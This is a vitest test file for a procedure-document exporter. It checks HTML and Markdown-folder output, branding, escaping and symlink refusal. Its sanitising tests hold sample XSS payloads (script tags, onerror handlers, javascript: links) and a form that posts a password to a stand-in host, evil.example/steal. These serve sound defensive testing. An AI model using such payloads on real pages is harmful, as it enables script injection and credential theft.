import { execFile } from "node:child_process";
import { existsSync, mkdirSync, readdirSync, readFileSync, rmSync, symlinkSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import { promisify } from "node:util";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { SessionStore } from "../session-store";
import { renderMarkdown } from "../../shared/render-markdown";
import { sopMarkdown } from "../../shared/sop-markdown";
import type { Session } from "../../shared/types";
import { tempDir } from "../../../test/tmp";
import { storedSession } from "../../../test/sop-session";
import { illustratedFiles } from "../kestrovan/publish";
import { type Branding, brandLogoPath, exportHtml, exportMarkdownFolder, sanitizeHtml, sopHtml } from "./index";

const run = promisify(execFile);
const PNG = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8/5/hPwAHBgJ/3hM+gQAAAABJRU5ErkJggg==", "base64");
const logo = { bytes: new Uint8Array(PNG), mime: "image/png", ext: "png" };

let tmp: ReturnType<typeof tempDir>;
let store: SessionStore;
let session: Session;

beforeAll(async () => {
  tmp = tempDir();
  store = new SessionStore(join(tmp.dir, "sessions"));
  session = await storedSession(store, {
    frames: 3,
    sop: {
      purpose: "Bill customers on time.",
      troubleshooting: [{ problem: "Save is greyed out | disabled", resolution: "Fill in the\nrequired fields." }],
      notes: ["Invoices are numbered automatically."],
    },
  });
  session.sop!.steps[0].warnings = ["Do not send the invoice twice."];
  store.save(session);
});
afterAll(() => tmp.cleanup());

function withMarkdown(markdown: string): Session {
  return { ...session, sop_markdown: markdown };
}

const imgSources = (html: string) => [...html.matchAll(/<img\b[^>]*\bsrc="([^"]*)"/g)].map((m) => m[1]);

describe("sopHtml", () => {
  it("embeds every shown frame as a data URI", async () => {
    const html = await exportHtml(store, session);
    const sources = imgSources(html);
    expect(sources).toHaveLength(3);
    sources.forEach((src, i) => {
      expect(src.startsWith("data:image/jpeg;base64,")).toBe(true);
      const bytes = Buffer.from(src.slice("data:image/jpeg;base64,".length), "base64");
      expect(bytes.equals(store.readBinary(session.id, session.frames[i].file))).toBe(true);
    });
  });

  it("shows code as written: no frame embedded inside it and no line of it lost", async () => {
    const md = [
      "# Code",
      "",
      "Write `![a](frames/f0001.jpg)` to show a frame.",
      "",
      "```",
      "![b](frames/f0002.jpg)",
      "![gone](frames/f0009.jpg)",
      "```",
      "",
      "![shown](frames/f0003.jpg) and ![missing](frames/f0009.jpg)",
      "",
    ].join("\n");
    const html = await exportHtml(store, withMarkdown(md));
    expect(html).not.toContain("kvr-embed-");
    expect(html).toContain("<code>![a](frames/f0001.jpg)</code>");
    expect(html).toContain("![b](frames/f0002.jpg)\n![gone](frames/f0009.jpg)\n</code></pre>");
    expect(imgSources(html)).toHaveLength(1);
    expect(imgSources(html)[0].startsWith("data:image/jpeg;base64,")).toBe(true);
  });

  it("links frames and the logo relatively for the published copy", async () => {
    const branding: Branding = { name: "Acme", logo, color: "#ff6a00" };
    const html = await sopHtml(store, session, "relative", branding);
    expect(imgSources(html)).toEqual(["brand/logo.png", "frames/f0001.jpg", "frames/f0002.jpg", "frames/f0003.jpg"]);
    expect(brandLogoPath(branding)).toBe("brand/logo.png");
    expect(brandLogoPath({ name: "Acme", color: "#fff" })).toBeUndefined();
  });

  it("drops the image of a frame file that is gone and keeps the rest", async () => {
    const md = "# Hand edit\n\n![a](frames/f0001.jpg)\n\n![gone](frames/f0009.jpg)\n\nText after.\n";
    const html = await exportHtml(store, withMarkdown(md));
    expect(imgSources(html)).toHaveLength(1);
    expect(html).not.toContain("f0009");
    expect(html).toContain("Text after.");
  });

  it.each([
    ["no branding", undefined, { bar: false, img: false, name: false }],
    ["neither logo nor name", { color: "#123456" }, { bar: false, img: false, name: false }],
    ["a name only", { name: "Acme", color: "#ff6a00" }, { bar: true, img: false, name: true }],
    ["a logo only", { logo, color: "#ff6a00" }, { bar: true, img: true, name: false }],
    ["name and logo", { name: "Acme", logo, color: "#ff6a00" }, { bar: true, img: true, name: true }],
  ] as [string, Branding | undefined, { bar: boolean; img: boolean; name: boolean }][])(
    "header with %s",
    async (_label, branding, want) => {
      const html = await exportHtml(store, session, branding);
      expect(html.includes(`class="brand-bar"`)).toBe(want.bar);
      expect(html.includes(`class="brand-logo"`)).toBe(want.img);
      expect(html.includes(`class="brand-name"`)).toBe(want.name);
      expect(html).toContain("Standard Operating Procedure");
      if (want.img) {
        expect(html).toContain(`src="data:image/png;base64,${PNG.toString("base64")}"`);
        expect(html).toContain(want.name ? `alt="Acme"` : `alt="Logo"`);
      }
      if (!want.bar) expect(html).not.toContain("--accent: #123456");
    },
  );

  it.each([
    ["orange", false],
    ["#ab", false],
    ["#ABC", true],
    ["  #a1b2c3d4  ", true],
    ["#123456789", false],
  ])("brand colour %j used: %s", async (color, used) => {
    const html = await exportHtml(store, session, { name: "Acme", color });
    const rule = `--accent: ${color.trim()}; --brand: ${color.trim()};`;
    expect(html.includes(rule)).toBe(used);
    expect(html).toContain("--accent: #c24f00;");
  });

  it("escapes the title and the account name", async () => {
    const evil = `Tom & "Jerry's" <b>`;
    const html = await exportHtml(store, withMarkdown(`# ${evil}\n\nBody.\n`), { name: evil, color: "#fff" });
    expect(html).toContain("<title>Tom &amp; &quot;Jerry&#39;s&quot; &lt;b&gt;</title>");
    expect(html).toContain(`<span class="brand-name">Tom &amp; &quot;Jerry&#39;s&quot; &lt;b&gt;</span>`);
  });

  it("fails with the no-SOP message for a session without one", async () => {
    await expect(exportHtml(store, { ...session, sop: undefined })).rejects.toThrow(
      "This recording does not have an SOP yet. Generate one first.",
    );
  });
});

describe("sanitising", () => {
  const hostile = [
    "# Hostile <script>alert(1)</script>",
    "",
    "<script>document.title='owned'</script>",
    '<img src="x" onerror="alert(2)">',
    '<svg><circle onload="alert(3)"></circle></svg>',
    "[click me](javascript:alert(4))",
    '<a href="JaVaScRiPt:alert(5)">caps</a>',
    '<a href=" javascript:alert(6)">spaced</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCg3KTwvc2NyaXB0Pg==">data link</a>',
    '<img src="data:text/html;base64,PHNjcmlwdD4=" alt="not an image">',
    '<iframe src="https://example.com"></iframe>',
    '<p onclick="alert(8)">para</p>',
    "[inline javascript](javascript:alert(9)) and ![pic](javascript:alert(10))",
    "[web](https://example.com/a) [mail](mailto:a@example.com) [rel](frames/f0001.jpg) [anchor](#procedure)",
    "",
    "![step](frames/f0002.jpg)",
    `![own](data:image/png;base64,${PNG.toString("base64")})`,
  ].join("\n\n");

  it.each(["inline", "relative"] as const)("leaves no script, handler or javascript: address (%s)", async (mode) => {
    const html = await sopHtml(store, withMarkdown(hostile), mode);
    const body = html.slice(html.indexOf("<body>"));
    expect(body).not.toMatch(/<script/i);
    expect(body).not.toMatch(/\son[a-z]+\s*=/i);
    expect(body).not.toMatch(/javascript:/i);
    expect(body).not.toMatch(/<iframe/i);
    expect(body).not.toMatch(/data:text/i);
    expect(body).toContain('href="https://example.com/a"');
    expect(body).toContain('href="mailto:a@example.com"');
    expect(body).toContain('href="frames/f0001.jpg"');
    expect(body).toContain('href="#procedure"');
    expect(imgSources(body).some((s) => (mode === "inline" ? s.startsWith("data:image/jpeg;base64,") : s === "frames/f0002.jpg"))).toBe(true);
    // A data: image written into the Markdown by hand passes the shared policy too.
    expect(imgSources(body)).toContain(`data:image/png;base64,${PNG.toString("base64")}`);
  });

  it("keeps a document read-only, its task boxes as signs, and the session's kvr-media addresses", async () => {
    const html = await sanitizeHtml(
      renderMarkdown(
        '<form action="https://evil.example/steal"><input name="password"><select><option>a</option></select><textarea>t</textarea><button formaction="https://evil.example">Send</button></form>\n\n- [x] done\n- [ ] open\n\n![step](kvr-media://20250131-140322-k3fz/frames/f0001.jpg) [clip](kvr-media://20250131-140322-k3fz/audio-1.webm)',
      ),
    );
    expect(html).not.toMatch(/<(form|input|select|option|textarea|button)\b|evil\.example/i);
    expect(html).toContain("Send");
    expect(html).toContain("☑ done");
    expect(html).toContain("☐ open");
    expect(html).toContain('src="kvr-media://20250131-140322-k3fz/frames/f0001.jpg"');
    expect(html).toContain('href="kvr-media://20250131-140322-k3fz/audio-1.webm"');
  });

  it.each([
    ['<img src="data:image/png;base64,AAAA" alt="a">', true],
    ['<img src="data:image/svg+xml;base64,AAAA" alt="a">', true],
    ['<img src="data:text/html,hi" alt="a">', false],
    ['<a href="data:image/png;base64,AAAA">x</a>', false],
    ['<video src="data:video/mp4;base64,AAAA"></video>', false],
  ])("data: address in %s kept: %s", async (fragment, kept) => {
    expect((await sanitizeHtml(fragment)).includes("data:")).toBe(kept);
  });
});

describe("the Nu HTML checker", () => {
  it("accepts the exported page", async () => {
    const branded: Branding = { name: "Acme & Co", logo, color: "#0a7" };
    const md = sopMarkdown(session) + "\n| Left | Centre |\n| :--- | :---: |\n| a | b |\n\n- [x] done\n- [ ] open\n";
    const file = join(tmp.dir, "checked.html");
    writeFileSync(file, await exportHtml(store, withMarkdown(md), branded));
    const jar = join(process.cwd(), "node_modules/vnu-jar/build/dist/vnu.jar");
    const result = await run("java", ["-jar", jar, "--errors-only", file]).then(
      () => "",
      (err: { stderr?: string; message: string }) => err.stderr || err.message,
    );
    expect(result).toBe("");
  }, 60000);
});

describe("exportMarkdownFolder", () => {
  it("writes SOP.md and exactly the frames it shows", () => {
    const out = join(tmp.dir, "md-1");
    const md = "# Invoices: the basics?\n\n![a](frames/f0003.jpg)\n\n![b](frames/f0001.jpg)\n\n![again](frames/f0003.jpg)\n\n![gone](frames/f0009.jpg)\n\n![web](https://example.com/x.png)\n";
    const folder = exportMarkdownFolder(store, withMarkdown(md), out);
    expect(folder).toBe(join(out, "Invoices the basics"));
    expect(readFileSync(join(folder, "SOP.md"), "utf8")).toBe(md);
    expect(readdirSync(join(folder, "frames")).sort()).toEqual(["f0001.jpg", "f0003.jpg"]);
    expect(readFileSync(join(folder, "frames/f0003.jpg")).equals(store.readBinary(session.id, "frames/f0003.jpg"))).toBe(true);
  });

  it("overwrites its own files and keeps others when exported twice", () => {
    const out = join(tmp.dir, "md-2");
    const folder = exportMarkdownFolder(store, session, out);
    writeFileSync(join(folder, "SOP.md"), "stale");
    writeFileSync(join(folder, "frames/f0001.jpg"), "stale");
    writeFileSync(join(folder, "mine.txt"), "keep");
    exportMarkdownFolder(store, session, out);
    expect(readFileSync(join(folder, "SOP.md"), "utf8")).toBe(sopMarkdown(session));
    expect(readFileSync(join(folder, "frames/f0001.jpg")).equals(store.readBinary(session.id, "frames/f0001.jpg"))).toBe(true);
    expect(readFileSync(join(folder, "mine.txt"), "utf8")).toBe("keep");
  });

  describe("links and other things planted in the output folder", () => {
    const plantings: [string, (folder: string, outside: string) => void, string][] = [
      ["SOP.md as a link to a file elsewhere", (f, o) => replaceWithLink(join(o, "victim.txt"), join(f, "SOP.md")), "SOP.md"],
      ["a frame as a link to a file elsewhere", (f, o) => replaceWithLink(join(o, "victim.txt"), join(f, "frames", "f0001.jpg")), "frames/f0001.jpg"],
      ["frames as a link to a folder elsewhere", (f, o) => (rmSync(join(f, "frames"), { recursive: true }), symlinkSync(o, join(f, "frames"))), "frames"],
      ["the guide's folder as a link to a folder elsewhere", (f, o) => (rmSync(f, { recursive: true }), symlinkSync(o, f)), ""],
      ["a link to nothing as SOP.md", (f, o) => replaceWithLink(join(o, "new.txt"), join(f, "SOP.md")), "SOP.md"],
    ];
    function replaceWithLink(target: string, at: string): void {
      rmSync(at, { recursive: true, force: true });
      symlinkSync(target, at);
    }
    it.each(plantings)("refuses %s with a sentence and writes nothing through it", (_name, plant, rel) => {
      const box = tempDir();
      try {
        const out = join(box.dir, "out");
        const outside = join(box.dir, "outside");
        mkdirSync(outside);
        writeFileSync(join(outside, "victim.txt"), "theirs");
        const folder = exportMarkdownFolder(store, session, out);
        plant(folder, outside);
        const target = rel ? join(folder, rel) : folder;
        expect(() => exportMarkdownFolder(store, session, out)).toThrow(
          `The export was not written: ${target} is a link, and exports never write through links.`,
        );
        expect(readdirSync(outside)).toEqual(["victim.txt"]);
        expect(readFileSync(join(outside, "victim.txt"), "utf8")).toBe("theirs");
      } finally {
        box.cleanup();
      }
    });

    it("refuses a folder where SOP.md goes, and a file where frames goes", () => {
      const box = tempDir();
      try {
        const out = join(box.dir, "out");
        const folder = exportMarkdownFolder(store, session, out);
        rmSync(join(folder, "SOP.md"));
        mkdirSync(join(folder, "SOP.md"));
        expect(() => exportMarkdownFolder(store, session, out)).toThrow(`The export was not written: ${join(folder, "SOP.md")} is in the way and is not a regular file.`);
        rmSync(join(folder, "SOP.md"), { recursive: true });
        rmSync(join(folder, "frames"), { recursive: true });
        writeFileSync(join(folder, "frames"), "x");
        expect(() => exportMarkdownFolder(store, session, out)).toThrow(`The export was not written: ${join(folder, "frames")} is in the way and is not a folder.`);
      } finally {
        box.cleanup();
      }
    });
  });

  it("names the folder SOP for a title of question marks", () => {
    const out = join(tmp.dir, "md-3");
    const folder = exportMarkdownFolder(store, withMarkdown("# ???\n\nBody\n"), out);
    expect(folder).toBe(join(out, "SOP"));
    expect(existsSync(join(folder, "SOP.md"))).toBe(true);
    rmSync(out, { recursive: true });
  });
});

it("leaves out of every document a frame that links out of the session folder", async () => {
  const linked = await storedSession(store, { frames: 2 });
  const secret = join(tmp.dir, "secret.jpg");
  writeFileSync(secret, "outside bytes");
  rmSync(store.file(linked.id, "frames/f0002.jpg"));
  symlinkSync(secret, join(store.dir(linked.id), "frames", "f0002.jpg"));
  const outsideBase64 = Buffer.from("outside bytes").toString("base64");

  expect(imgSources(await exportHtml(store, linked))).toHaveLength(1);
  expect(await exportHtml(store, linked)).not.toContain(outsideBase64);
  const folder = exportMarkdownFolder(store, linked, join(tmp.dir, "md-linked"));
  expect(readdirSync(join(folder, "frames"))).toEqual(["f0001.jpg"]);
  const published = await illustratedFiles(store, linked);
  expect(published.map((f) => f.path)).toEqual(["index.html", "frames/f0001.jpg"]);
});
